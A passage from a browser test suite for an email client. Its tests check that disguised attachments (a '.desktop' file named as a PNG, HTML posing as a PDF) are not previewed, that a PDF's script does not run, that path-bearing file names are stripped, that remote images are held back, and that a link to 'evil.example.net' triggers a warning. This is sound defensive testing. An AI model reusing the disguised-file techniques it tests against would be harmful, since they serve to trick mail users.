    await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
    for (const [i, [text, href, domain, caution]] of TAILED_LINKS.entries()) {
      await s.page.locator('#compose-body a').nth(i).click({ modifiers: ['Control'] });
      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
      assert.deepEqual([await s.page.textContent('#safe-link-domain'), await s.page.textContent('#safe-link-url'),
        await s.page.locator('#safe-link-warning-box').isVisible()], [domain, href, caution], text);
      await s.page.click('#btn-cancel-safe-link');
      await s.page.locator('#safe-link-modal').waitFor({ state: 'hidden' });
    }
    assert.deepEqual(await s.bridge.calls('opener.openUrl'), []);
    await s.close();
  });

  await t.test('attachments: images and PDF preview inline, an HTML file only downloads', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: '/home/me/Downloads/page.html' } } });
    const h = header('Files');
    await openMessage(s.page, h);
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    assert.deepEqual(await s.page.locator('#reader-attachments-list .chip-name').allTextContents(), ['dot.png', 'paper.pdf', 'page.html']);
    assert.deepEqual((await iconsNotFromOwnSprite(s.page)).wrong, [], "the chips' icons are the page's own");
    assert.match(await frameText(s.page), /Three files <b>attached<\/b>\./); // text bodies stay text
    const inlineAnswer = (src) => s.page.evaluate(async (u) => {
      const r = await fetch(u);
      return { type: r.headers.get('Content-Type'), disposition: r.headers.get('Content-Disposition') };
    }, src);
    // An image shows from the bytes the back end confirmed; a PDF is drawn by the page (its own test below).
    const asked = s.page.waitForRequest((r) => r.url().includes('/api/attachment.php'));
    await s.page.locator('.chip-open', { hasText: 'dot.png' }).click();
    await s.page.locator('#pdf-preview-modal').waitFor({ state: 'visible' });
    assert.equal(await s.page.textContent('#pdf-preview-title'), 'dot.png');
    const q = new URL((await asked).url()).searchParams;
    assert.equal(q.get('folder'), 'INBOX');
    assert.equal(q.get('uid'), String(h.uid));
    assert.equal(q.get('inline'), '1');
    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
    assert.match(await s.page.getAttribute('#pdf-preview-modal img.pdf-preview-image', 'src'), /^blob:/);
    assert.equal(await s.page.locator('#pdf-preview-modal img.pdf-preview-image').evaluate((i) => i.naturalWidth), 1);
    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
    const answer = await inlineAnswer((await asked).url());
    assert.equal(answer.type, 'image/png');
    assert.match(answer.disposition, /^inline;/);
    await s.page.click('#btn-close-pdf-preview');
    await s.page.locator('.chip-open', { hasText: 'page.html' }).click();
    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'fs.writeFile'));
    assert.equal(await s.page.locator('#pdf-preview-modal').isVisible(), false);
    assert.equal((await s.bridge.calls('dialog.save'))[0].options.defaultPath, 'page.html');
    const [attachment] = await s.bridge.calls('fs.writeFile');
    assert.equal(attachment.path, '/home/me/Downloads/page.html');
    assert.match(new URL(attachment.url).pathname, /\/api\/attachment\.php$/, 'the shell fetches it, the page holds none of it');
    const body = (await server.ok(server.get('mail.php', { action: 'get_body', account_id: accountId, folder: 'INBOX', uid: h.uid }))).data;
    const inlineOf = (name) => inlineAnswer(`/api/attachment.php?account_id=${accountId}&uid=${h.uid}&folder=INBOX`
      + `&part=${body.attachments.find((a) => a.filename === name).part}&filename=${name}&inline=1`);
    assert.match((await inlineOf('page.html')).disposition, /^attachment;/);
    const pdf = await inlineOf('paper.pdf');
    assert.equal(pdf.type, 'application/pdf');
    assert.match(pdf.disposition, /^inline;/);
    await s.close();
  });

  await t.test('every part is shown in order: text, photo, text, and a list\'s plain footer after the HTML', async () => {
    const s = await open();
    await openMessage(s.page, header('text, photo, text'));
    const body = frameOf(s.page).locator('body');
    await body.getByText('After the photo.').waitFor();
    const order = await body.evaluate((b) => {
      const img = b.querySelector('img');
      const at = (node) => Array.prototype.indexOf.call(b.querySelectorAll('*'), node);
      const p = Array.from(b.querySelectorAll('p')).filter((e) => /photo\./.test(e.textContent));
      return { loaded: img && img.complete && img.naturalWidth, before: at(p[0]) < at(img), after: at(img) < at(p[1]) };
    });
    assert.deepEqual(order, { loaded: 1, before: true, after: true });
    await screenshot(s.page, 'reader-photo-between-html');
    await openMessage(s.page, header('list post'));
    await frameOf(s.page).locator('pre.pelago-plain').getByText('To unsubscribe').waitFor();
    assert.match(await frameText(s.page), /The post itself\.[\s\S]*Garden list <garden@example\.com>/);
    await screenshot(s.page, 'reader-list-footer');
    await s.close();
  });

  await t.test('pictures too large to show in the text are listed, and the reader says so', async () => {
    const s = await open();
    await openMessage(s.page, header('Screenshots'));
    await frameOf(s.page).locator('#shots').waitFor();
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    const shown = await frameOf(s.page).locator('img[src^="data:image/png"]').count();
    const listed = await s.page.locator('#reader-attachments-list .chip-name').allTextContents();
    assert.ok(shown >= 1 && shown < 4, `${shown} shown`);
    assert.equal(shown + listed.length, 4, listed.join(', '));
    assert.equal(await s.page.locator('#reader-images-left-note').isVisible(), true);
    await screenshot(s.page, 'reader-pictures-left');
    await openMessage(s.page, header('Files'));
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    assert.equal(await s.page.locator('#reader-images-left-note').isVisible(), false);
    await s.close();
  });

  await t.test('Preview of a part that is no image by its bytes loads nothing and offers the download', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: null } } });
    const downloads = [];
    s.page.on('download', (d) => downloads.push(d.suggestedFilename()));
    await openMessage(s.page, header('Holiday photos'));
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    // The message calls it a PNG, so the chip offers a preview.
    assert.equal(await s.page.getAttribute('.chip-open >> nth=0', 'title'), 'Preview holiday.desktop');
    const answered = s.page.waitForResponse((r) => r.url().includes('/api/attachment.php'));
    await s.page.locator('.chip-open', { hasText: 'holiday.desktop' }).click();
    const res = await answered;
    assert.match(res.headers()['content-disposition'], /^attachment;/);
    const message = s.page.locator('#pdf-preview-modal .pdf-preview-message');
    await message.waitFor();
    assert.match(await message.textContent(), /This file cannot be previewed\. Download it/);
    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
    assert.equal(await s.page.locator('#pdf-preview-modal img').count(), 0);
    await s.page.waitForTimeout(500);
    assert.deepEqual(downloads, []);
    await message.locator('button', { hasText: 'Download' }).click();
    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'dialog.save'));
    assert.equal((await s.bridge.calls('dialog.save'))[0].options.defaultPath, 'holiday.desktop');
    await s.page.click('#btn-close-pdf-preview');
    // A real PNG of the same message still previews.
    await s.page.locator('.chip-open', { hasText: 'beach.png' }).click();
    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
    assert.deepEqual(downloads, []);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('a save dialog is offered the bare file name, never a path', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: null } } });
    const h = header('Paths');
    await openMessage(s.page, h);
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    const chips = s.page.locator('#reader-attachments-list .chip-open');
    assert.equal(await chips.count(), PATH_NAMES.length);
    await s.bridge.clear();
    for (let i = 0; i < PATH_NAMES.length; i++) {
      await chips.nth(i).click();
      await s.page.waitForFunction((n) => window.__bridgeStub.calls.filter((c) => c.op === 'dialog.save').length === n, i + 1);
    }
    const offered = (await s.bridge.calls('dialog.save')).map((c) => c.options.defaultPath);
    assert.deepEqual(offered, ['report.desktop', 'report.desktop', 'report.desktop', 'report.desktop', 'attachment']);
    assert.deepEqual(await s.bridge.calls('fs.writeFile'), []);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('PDF preview: the page draws it, lazily, and lets it go on close; an unreadable one says so and downloads', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: '/home/me/Downloads/broken.pdf' } } });
    await openMessage(s.page, header('PDFs'));
    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
    const canvases = s.page.locator('#pdf-preview-modal canvas');
    const drawnPage = (n) => s.page.locator(`#pdf-preview-modal .pdf-preview-page.is-drawn[data-page="${n}"] canvas`);
    const message = s.page.locator('#pdf-preview-modal .pdf-preview-message');
    const pdfWorkers = () => s.page.workers().filter((w) => /pdf\.worker/.test(w.url()));
    const dialogs = [];
    s.page.on('dialog', (d) => { dialogs.push(d.message()); d.dismiss(); });

    // A file the message calls a PDF but whose bytes are HTML never reaches pdf.js.
    await s.page.locator('.chip-open', { hasText: 'fake.pdf' }).click();
    await message.waitFor();
    assert.match(await message.textContent(), /This PDF cannot be previewed\./);
    assert.equal(s.requests.some((u) => /pdfjs/.test(u)), false);
    await s.page.click('#btn-close-pdf-preview');

    counter.reset();
    await s.page.locator('.chip-open', { hasText: 'paper.pdf' }).click();
    await drawnPage(1).waitFor();
    assert.equal(pdfWorkers().length, 1, 'pdf.js parses in its worker, served from our origin');
    assert.equal(await s.page.textContent('#pdf-preview-title'), 'paper.pdf');
    assert.equal(await s.page.locator('#pdf-preview-iframe').isVisible(), false);
    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
    // The line of text sits near the top of a white US Letter page.
    const ink = await drawnPage(1).evaluate((c) => {
      const d = c.getContext('2d').getImageData(0, 0, c.width, c.height).data;
      let white = 0;
      const darkRows = [];
      for (let i = 0; i < d.length; i += 4) {
        if (d[i] > 240 && d[i + 1] > 240 && d[i + 2] > 240) white++;
        else if (d[i] < 90 && d[i + 3] > 200) darkRows.push(Math.floor(i / 4 / c.width));
      }
      return { ratio: c.height / c.width, cssWidth: c.getBoundingClientRect().width, white: white / (d.length / 4),
        dark: darkRows.length, top: Math.min(...darkRows) / c.height, bottom: Math.max(...darkRows) / c.height };
    });
    assert.ok(Math.abs(ink.ratio - 792 / 612) < 0.01, JSON.stringify(ink));
    assert.ok(ink.cssWidth > 500, JSON.stringify(ink));
    assert.ok(ink.white > 0.9 && ink.dark > 500, JSON.stringify(ink));
    assert.ok(ink.top > 0.05 && ink.bottom < 0.2, JSON.stringify(ink));
    await screenshot(s.page, 'reader-pdf-preview');
    // Its opening script did not run: no alert, no address reached.
    assert.deepEqual(dialogs, []);
    assert.deepEqual(counter.hits, {});
    const releases = async () => (await s.bridge.calls('memory.release')).length;
    const releasedBefore = await releases();
    await s.page.click('#btn-close-pdf-preview');
    assert.equal(await canvases.count(), 0);
    assert.equal(await releases(), releasedBefore + 1, 'the web process is asked to collect what the preview held');
    for (let i = 0; i < 250 && pdfWorkers().length; i++) await s.page.waitForTimeout(20);
    assert.equal(pdfWorkers().length, 0, 'closing ends the document and its worker');

    // 40 pages: only those near the visible area hold a canvas.
    await s.page.locator('.chip-open', { hasText: 'long.pdf' }).click();
    await drawnPage(1).waitFor();
    assert.equal(await s.page.locator('#pdf-preview-modal .pdf-preview-page').count(), 40);
    assert.ok(await canvases.count() <= 4, `canvases: ${await canvases.count()}`);
    await s.page.evaluate(() => { const b = document.querySelector('#pdf-preview-modal .modal-body'); b.scrollTop = b.scrollHeight; });
    await drawnPage(40).waitFor();
    assert.equal(await s.page.locator('#pdf-preview-modal .pdf-preview-page[data-page="1"] canvas').count(), 0);
    assert.ok(await canvases.count() <= 4, `canvases: ${await canvases.count()}`);
    await s.page.keyboard.press('Escape');
    assert.equal(await canvases.count(), 0);

    await s.page.locator('.chip-open', { hasText: 'broken.pdf' }).click();
    await message.waitFor();
    assert.match(await message.textContent(), /This PDF cannot be previewed\. Download it/);
    assert.equal(await canvases.count(), 0);
    await screenshot(s.page, 'reader-pdf-unreadable');
    await message.locator('button', { hasText: 'Download' }).click();
    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'fs.writeFile'));
    const [written] = await s.bridge.calls('fs.writeFile');
    assert.deepEqual(Buffer.from(written.data.all), BROKEN_PDF);
    await s.page.click('#btn-close-pdf-preview');
    assert.equal(await message.count(), 0);

    // Closed while the file was still on its way: the late file is dropped, not drawn.
    let release;
    const held = new Promise((r) => { release = r; });
    await s.page.route((u) => u.pathname.endsWith('/api/attachment.php'), safeRoute(async (route) => { await held; await route.continue(); }));
    const answered = s.page.waitForResponse((r) => r.url().includes('/api/attachment.php'));
    await s.page.locator('.chip-open', { hasText: 'paper.pdf' }).click();
    await s.page.keyboard.press('Escape');
    release();
    await answered;
    await s.page.waitForTimeout(500);
    assert.equal(await s.page.locator('#pdf-preview-modal .pdf-preview-page').count(), 0);
    assert.equal(pdfWorkers().length, 0);

    assert.deepEqual(s.foreign, []);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('reply, reply all and forward: subjects prefixed once, the original quoted', async () => {
    const s = await open();
    const h = header('Plain one');
    const cases = [
      // [subject, reply subject, forward subject]
      ['Hello', 'Re: Hello', 'Fwd: Hello'],
      ['Re: Hello', 'Re: Hello', 'Fwd: Re: Hello'],
      ['RE: Hello', 'RE: Hello', 'Fwd: RE: Hello'],
      ['Fwd: Hello', 'Re: Fwd: Hello', 'Fwd: Hello'],
      ['Fw: Hello', 'Re: Fw: Hello', 'Fw: Hello'],
    ];
    for (const [subject, re, fwd] of cases) {
      await openMessage(s.page, { ...h, subject });
      await frameOf(s.page).locator('pre').waitFor();
      await s.page.evaluate(() => { window.__compose.length = 0; });
      await s.page.click('#btn-reader-reply');
      await s.page.click('#btn-reader-forward');
      const [[rTo, rSubject, rHtml, rTitle], [fTo, fSubject, fHtml]] = await s.page.evaluate(() => window.__compose);
      assert.deepEqual([rTo, rSubject, rTitle, fTo, fSubject], ['ada@example.org', re, 'Reply', '', fwd]);
      assert.match(rHtml, /<blockquote[^>]*>.*Line &lt;one&gt;/s);
      assert.match(fHtml, /Forwarded message.*Line &lt;one&gt;/s);
    }
    await openMessage(s.page, header('Team plans'));
    await s.page.evaluate(() => { window.__compose.length = 0; });
    await s.page.click('#btn-reader-reply-all');
    await s.page.waitForFunction(() => window.__compose.length === 1);
    const [[to, subject]] = await s.page.evaluate(() => window.__compose);
    assert.equal(subject, 'Re: Team plans');
    assert.deepEqual(to.split(', '), ['ada@example.org', 'bob@example.org', 'carol@example.org', 'dave@example.org'], 'a comment names no recipient');
    // Quoting a selection quotes that text alone.
    await s.page.evaluate(() => window.dispatchEvent(new CustomEvent('pelago:native-context-menu',
      { detail: { action: 'quote-in-reply', text: 'the <week>' } })));
    const [, quotedSubject, quotedHtml] = (await s.page.evaluate(() => window.__compose))[1];
    assert.equal(quotedSubject, 'Re: Team plans');
    assert.match(quotedHtml, /<blockquote[^>]*><p>the &lt;week&gt;<\/p><\/blockquote>/);
    // The frame's menu action reaches the same reply.
    await s.page.evaluate(() => { window.__compose.length = 0; });
    await frameOf(s.page).locator('pre').click({ button: 'right' });
    await s.page.waitForFunction(() => window.__bridgeStub.menus.length > 0);
    await s.bridge.click('Reply');
    assert.equal((await s.page.evaluate(() => window.__compose))[0][1], 'Re: Team plans');
    await s.close();
  });

  await t.test('Reply opens the compose window prefilled', async () => {
    const s = await open({ realCompose: true });
    await openMessage(s.page, header('Team plans'));
    await frameOf(s.page).locator('pre').waitFor();
    await s.page.click('#btn-reader-reply');
    await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
    assert.deepEqual(await s.page.evaluate(() => [document.getElementById('compose-to').value, document.getElementById('compose-subject').value]),
      ['ada@example.org', 'Re: Team plans']);
    await s.close();
  });

  /** The names of the files compose holds once it has fetched what it could. */
  const composeFiles = async (s) => {
    await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
    await s.page.waitForFunction(() => !document.getElementById('compose-status').classList.contains('busy'));
    return s.page.$$eval('#compose-attachment-list .compose-attach-name', (n) => n.map((x) => x.textContent));
  };
  /** Forwards the message with the reader's button or the native menu's action. */
  const forwardFiles = async (s, how) => {
    await openMessage(s.page, header('Contract draft and floor plan'));
    if (how === 'menu') await s.page.evaluate(() => window.dispatchEvent(new CustomEvent('pelago:native-context-menu', { detail: { action: 'forward' } })));
    else await s.page.$eval('#btn-reader-forward', (b) => b.click()); // compose, once open, may lie over the reader
    return composeFiles(s);
  };
  const sendTo = async (s) => {
    await smtp.cmd('clear');
    await s.page.fill('#compose-to', 'rita@example.org');
    await s.page.click('#btn-send-compose');
    await s.page.waitForFunction(() => document.getElementById('compose-status').classList.contains('success'));
    const got = await smtp.cmd('messages');
    assert.equal(got.length, 1);
    return got[0];
  };
  const expectFiles = (names) => names.map((n) => [n, FORWARDED.files[n]]);

  await t.test('a reply or forward with a signature sends text, signature, then the heading line and what it quotes', async () => {
    const sig = await server.ok(server.post('mail.php', { action: 'save_signature' }, { name: 'Plain', html: '<p>Ann Archer, Tidewater</p>', is_default: true }));
    const s = await open({ realCompose: true });
    const htmlOf = (sent) => {
      const whole = Buffer.from(sent.data_b64, 'base64').toString('latin1');
      return Buffer.from(/Content-Type: text\/html[^]*?\r\n\r\n([\w+/=\r\n]+?)\r\n--/.exec(whole)[1].replace(/\s+/g, ''), 'base64').toString();
    };
    for (const [button, heading, quoted] of [['#btn-reader-reply', /On [^<]+, Ada[^<]* wrote:/, /<blockquote/],
      ['#btn-reader-forward', /---------- Forwarded message ----------/, /Plans for the week\./]]) {
      await openMessage(s.page, header('Team plans'));
      await s.page.$eval(button, (b) => b.click());
      await s.page.waitForFunction(() => document.querySelector('#compose-body [data-pelago-signature]'));
      await s.page.waitForFunction(() => !document.getElementById('compose-status').classList.contains('busy'));
      await s.page.click('#compose-body p:first-child');
      await s.page.keyboard.type('Thanks, see you there');
      const html = htmlOf(await sendTo(s));
      const at = [/Thanks, see you there/, /Ann Archer, Tidewater/, heading, quoted].map((re) => html.search(re));
      assert.ok(at.every((i) => i >= 0), `${button}: every piece is sent: ${at}`);
      assert.deepEqual([...at].sort((a, b) => a - b), at, `${button}: text, signature, heading, quote in that order: ${html}`);
      await s.page.waitForFunction(() => document.getElementById('mail-compose-modal').style.display === 'none');
    }
    assert.deepEqual(s.pageErrors, []);
    await server.ok(server.post('mail.php', { action: 'delete_signature' }, { id: sig.id }));
    await s.close();
  });

  await t.test('Forward carries the message\'s files byte for byte and its inline picture once; a file removed stays out', async () => {
    const s = await open({ realCompose: true });
    assert.deepEqual(await forwardFiles(s, 'button'), ['contract.pdf', 'floor-plan.png']);
    assert.equal(await s.page.textContent('#compose-status'), '');
    await s.page.click('#btn-save-draft');
    await s.page.waitForFunction(() => document.getElementById('compose-status').classList.contains('success'));
    assert.equal(await s.page.textContent('#compose-status'), 'Draft saved without its attachments.');
    const sent = await sendTo(s);
    assert.deepEqual(attachedFiles(sent), expectFiles(['contract.pdf', 'floor-plan.png']));
    const whole = Buffer.from(sent.data_b64, 'base64').toString('latin1');
    const html = Buffer.from(/Content-Type: text\/html[^]*?\r\n\r\n([\w+/=\r\n]+?)\r\n--/.exec(whole)[1].replace(/\s+/g, ''), 'base64').toString();
    assert.equal(html.split(FORWARDED.logo.toString('base64')).length - 1, 1, 'the picture stays in the text');
    assert.equal(whole.includes(FORWARDED.logo.toString('base64').slice(0, 76)), false, 'nor is it attached');

    // The native menu's Forward; the PDF is removed before sending.
    assert.deepEqual(await forwardFiles(s, 'menu'), ['contract.pdf', 'floor-plan.png']);
    await s.page.click('#compose-attachment-list button[aria-label="Remove contract.pdf"]');
    assert.deepEqual(attachedFiles(await sendTo(s)), expectFiles(['floor-plan.png']));
    // Reply carries none.
    await s.page.waitForFunction(() => document.getElementById('mail-compose-modal').style.display === 'none');
    await s.page.click('#btn-reader-reply');
    await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
    assert.equal(await s.page.locator('#compose-attachment-list .compose-attach-chip').count(), 0);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('a file that cannot be fetched or is too large stays out with its sentence; the forward opens with the rest', async () => {
    const h = header('Contract draft and floor plan');
    const tooLarge = /^"contract\.pdf" \(15\d KB\) was not attached: the message would pass the 124 KB the server accepts in one request\.$/;
    const smallLimit = (s) => s.page.route((u) => u.searchParams.get('action') === 'get_settings', safeRoute(async (route) => {
      const res = await route.fetch();
      const json = await res.json();
      json.data.max_request_bytes = 124 * 1024;
      await route.fulfill({ response: res, json });
    }));
    const cases = [
      { name: 'the fetch answers 500', fetched: ['2', '3'], status: /^"contract\.pdf" was not attached: it could not be fetched from the original message \(Error streaming attachment\)\.$/,
        setup: (s) => s.page.route((u) => u.pathname.endsWith('/api/attachment.php') && u.searchParams.get('part') === '2',
          safeRoute((route) => route.fulfill({ status: 500, contentType: 'text/plain', body: 'Error streaming attachment.' }))) },
      { name: 'the listed size passes the limit', fetched: ['3'], status: tooLarge, setup: smallLimit },
      { name: 'the listed size understates the bytes', fetched: ['2', '3'], status: tooLarge, setup: async (s) => {
        await smallLimit(s);
        await s.page.route((u) => u.searchParams.get('action') === 'get_body' && u.searchParams.get('uid') === String(h.uid), safeRoute(async (route) => {
          const res = await route.fetch();
          const json = await res.json();
          json.data.attachments.forEach((a) => { a.size = 10; });
          await route.fulfill({ response: res, json });
        }));
      } },
    ];
    for (const c of cases) {
      const s = await open({ realCompose: true });
      const fetched = [];
      s.page.on('request', (r) => { if (r.url().includes('/api/attachment.php')) fetched.push(new URL(r.url()).searchParams.get('part')); });
      await c.setup(s);
      // The PNG is held back: Send waits for it.
      let release;
      const held = new Promise((r) => { release = r; });
      await s.page.route((u) => u.pathname.endsWith('/api/attachment.php') && u.searchParams.get('part') === '3',
        safeRoute(async (route) => { await held; await route.continue(); }));
      await openMessage(s.page, h);
      await s.page.$eval('#btn-reader-forward', (b) => b.click());
      await s.page.waitForFunction(() => document.getElementById('compose-status').textContent === 'Attaching the forwarded files…');
      assert.equal(await s.page.isDisabled('#btn-send-compose'), true, c.name);
      release();
      assert.deepEqual(await composeFiles(s), ['floor-plan.png'], c.name);
      assert.match(await s.page.textContent('#compose-status'), c.status, c.name);
      await screenshot(s.page, `compose-forward-${c.name}`);
      assert.deepEqual(fetched, c.fetched, c.name);
      assert.deepEqual(attachedFiles(await sendTo(s)), expectFiles(['floor-plan.png']), c.name);
      assert.deepEqual(s.pageErrors, [], c.name);
      await s.close();
    }
  });

  await t.test('a forward opened again before its files are in holds each file once', async () => {
    const s = await open({ realCompose: true });
    let release;
    const held = new Promise((r) => { release = r; });
    const pdfPart = (u) => u.pathname.endsWith('/api/attachment.php') && u.searchParams.get('part') === '2';
    await s.page.route(pdfPart, safeRoute(async (route) => { await held; await route.continue(); }));
    const first = s.page.waitForRequest((r) => pdfPart(new URL(r.url())));
    await openMessage(s.page, header('Contract draft and floor plan'));
    await s.page.$eval('#btn-reader-forward', (b) => b.click());
    await first; // the first opening fetches the PDF
    await s.page.$eval('#btn-reader-forward', (b) => b.click());
    release();
    // The first opening's PDF arrives, and stays out of the second's.
    assert.deepEqual(await composeFiles(s), ['contract.pdf', 'floor-plan.png']);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('files refused because the lock came on mid-forward are fetched again once unlocked', async () => {
    const s = await open({ realCompose: true });
    const pdfPart = (u) => u.pathname.endsWith('/api/attachment.php') && u.searchParams.get('part') === '2';
    let refused = 0;
    // The session ends while the first file is on its way: its fetch meets a 401.
    await s.page.route(pdfPart, safeRoute(async (route) => {
      if (refused++) return route.continue();
      await s.context.clearCookies();
      return route.fulfill({ status: 401, contentType: 'application/json', body: '{"success":false,"error":"Unauthorized."}' });
    }));
    await openMessage(s.page, header('Contract draft and floor plan'));
    await s.page.$eval('#btn-reader-forward', (b) => b.click());
    await s.page.waitForFunction(() => document.activeElement && document.activeElement.id === 'login-master-password');
    assert.equal(await s.page.textContent('#compose-status'), 'Attaching the forwarded files…');
    await s.page.keyboard.type(MASTER_PASSWORD);
    await s.page.keyboard.press('Enter');
    assert.deepEqual(await composeFiles(s), ['contract.pdf', 'floor-plan.png']);
    assert.equal(await s.page.textContent('#compose-status'), '');
    assert.deepEqual(attachedFiles(await sendTo(s)), expectFiles(['contract.pdf', 'floor-plan.png']));
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('Reply and Forward quote without the sender\'s remote loads, classes, ids or opening links', async () => {
    const pages = [];
    const h = header('Dressed up');
    for (const served of ['sanitised', 'unsanitised']) {
      const s = await open({ realCompose: true });
      s.context.on('page', (p) => pages.push(p));
      if (served === 'unsanitised') await serveBody(s.page, h.uid, { html: DRESSED });
      let sent = null;
      await s.page.route((u) => u.searchParams.get('action') === 'send_mail', safeRoute((route) => {
        sent = route.request().postDataJSON();
        return route.fulfill({ json: { success: true, message: 'Sent.' } });
      }));
      counter.reset();
      await openMessage(s.page, h);
      await frameOf(s.page).locator('a').waitFor();
      for (const button of ['#btn-reader-forward', '#btn-reader-reply']) {
        await s.page.$eval(button, (b) => b.click()); // compose, once open, lies over the reader

        await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
        await s.page.locator('#compose-body img').first().waitFor({ state: 'attached' });
        await settle(s.page);
        const editor = await s.page.evaluate(() => {
          const body = document.getElementById('compose-body');
          return { classes: body.querySelectorAll('[class]:not([data-pelago-signature])').length, ids: body.querySelectorAll('[id]').length,
            lockScreens: document.querySelectorAll('#pelago-lock-screen').length, backdrops: body.querySelectorAll('.modal-backdrop').length,
            text: /Quoted text/.test(body.textContent) };
        });
        assert.deepEqual(editor, { classes: 0, ids: 0, lockScreens: 1, backdrops: 0, text: true }, `${served} ${button}`);
        assert.deepEqual(counter.hits, {}, `${served} ${button}`);
      }
      // A link in the editor never follows a click; Ctrl+click and a middle click ask Link Protection.
      const link = s.page.locator('#compose-body a');
      // Whether the engine would follow it is the engine's (and the shell's) call: the page never lets it.
      await s.page.evaluate(() => {
        window.__linkClicks = [];
        for (const type of ['click', 'auxclick']) {
          document.addEventListener(type, (e) => { if (e.target.closest('#compose-body a')) window.__linkClicks.push(e.defaultPrevented); });
        }
      });
      await link.click();
      await settle(s.page);
      assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
      await link.click({ button: 'middle' });
      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
      await s.page.click('#btn-cancel-safe-link');
      await link.click({ modifiers: ['Control'] });
      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
      assert.equal(await s.page.textContent('#safe-link-url'), 'https://evil.example.net/x');
      assert.equal(await s.page.locator('#safe-link-warning-box').isVisible(), true);
      await s.page.click('#btn-cancel-safe-link');
      assert.deepEqual(await s.page.evaluate(() => window.__linkClicks), [true, true, true]);
      assert.deepEqual(await s.bridge.calls('opener.openUrl'), []);
      assert.deepEqual(pages, []);
      assert.match(s.page.url(), /\/index\.html$/);
      // The sent message carries the sender's images as they were.
      await s.page.fill('#compose-to', 'rita@example.org');
      await s.page.click('#btn-send-compose');
      await s.page.waitForFunction(() => document.getElementById('compose-status').classList.contains('success'));
      for (const p of ['q-img.png', 'q-bg.png', 'q-srcset.png', 'q-table.png']) {
        if (served === 'unsanitised' || p === 'q-img.png') assert.ok(sent.body_html.includes(`${R}/${p}`), `${served} ${p}: ${sent.body_html}`);
      }
      assert.equal(/data-pelago-held/.test(sent.body_html), false);
      assert.deepEqual(counter.hits, {});
      await s.close();
    }
    // After "Load Images" the reader shows the images, and no request names our page; the editor,
    // which lives in the page, still holds them back (the page's policy refuses them) behind a stand-in.
    const s = await open({ realCompose: true });
    counter.reset();
    await openMessage(s.page, h);
    await s.page.click('#btn-load-remote-images');
    await frameOf(s.page).locator('a').waitFor();
    // Every load of the reader's is in before the count starts again (backgrounds come last).
    const shown = () => ['/q-img.png', '/q-bg.png', '/q-table.png'].every((p) => counter.hits[p]);
    for (let i = 0; i < 50 && !shown(); i++) await settle(s.page);
    assert.ok(shown(), JSON.stringify(counter.hits));
    assert.deepEqual(counter.referers, []);
    counter.reset();
    await s.page.click('#btn-reader-reply');
    await s.page.locator('#compose-body img').first().waitFor({ state: 'attached' });
    await settle(s.page);
    const held = await s.page.$eval('#compose-body', (body) => [...body.querySelectorAll('img')].map((img) => ({
      src: img.getAttribute('src'), held: img.getAttribute('data-pelago-held-src'), width: img.getBoundingClientRect().width })));
    assert.deepEqual(held[0], { src: null, held: `${R}/q-img.png`, width: held[0].width });
    assert.ok(held[0].width >= 24, 'the held image shows a stand-in');
    // A held background picture keeps its colour under the banner's white letters.
    const banner = () => [...document.querySelectorAll('#compose-body *')].find((n) => n.textContent === 'On a banner' && !n.children.length);
    await s.page.waitForFunction(`(${banner})()`);
    assert.deepEqual(await s.page.evaluate(`(() => { const n = (${banner})(); const c = getComputedStyle(n);
      return [c.backgroundColor, c.backgroundImage]; })()`), ['rgb(29, 53, 87)', 'none']);
    assert.deepEqual(counter.hits, {});
    await s.close();
  });

  await t.test('the quick reply goes out at once to the sender, by its button or Ctrl+Enter; Enter starts a line', async () => {
    await smtp.cmd('clear');
    const s = await open();
    await openMessage(s.page, header('Team plans'));
    await s.page.click('#btn-quick-reply-send');
    assert.equal(await s.page.textContent('#quick-reply-status'), 'Write a reply first.');
    await s.page.fill('#quick-reply-text', 'Sounds good <see you>');
    await s.page.click('#btn-quick-reply-send');
    await s.page.locator('#quick-reply-status:not(.loading)').waitFor();
    assert.equal(await s.page.textContent('#quick-reply-status'), 'Email sent successfully to ada@example.org.');
    assert.equal(await s.page.getAttribute('#quick-reply-status', 'class'), 'status-msg success');
    const [sent] = await smtp.cmd('messages');
    assert.deepEqual(sent.rcpt_tos, ['ada@example.org']);
    const raw = Buffer.from(sent.data_b64, 'base64').toString();
    const b64 = (x) => Buffer.from(x, 'base64').toString();
    assert.equal(b64(/^Subject: =\?UTF-8\?B\?([^?]+)\?=/m.exec(raw)[1]), 'Re: Team plans');
    const parts = [...raw.matchAll(/Content-Type: (text\/\w+);[^\r\n]*\r\nContent-Transfer-Encoding: base64\r\n\r\n([\w+/=\r\n]+?)\r\n\r\n/g)]
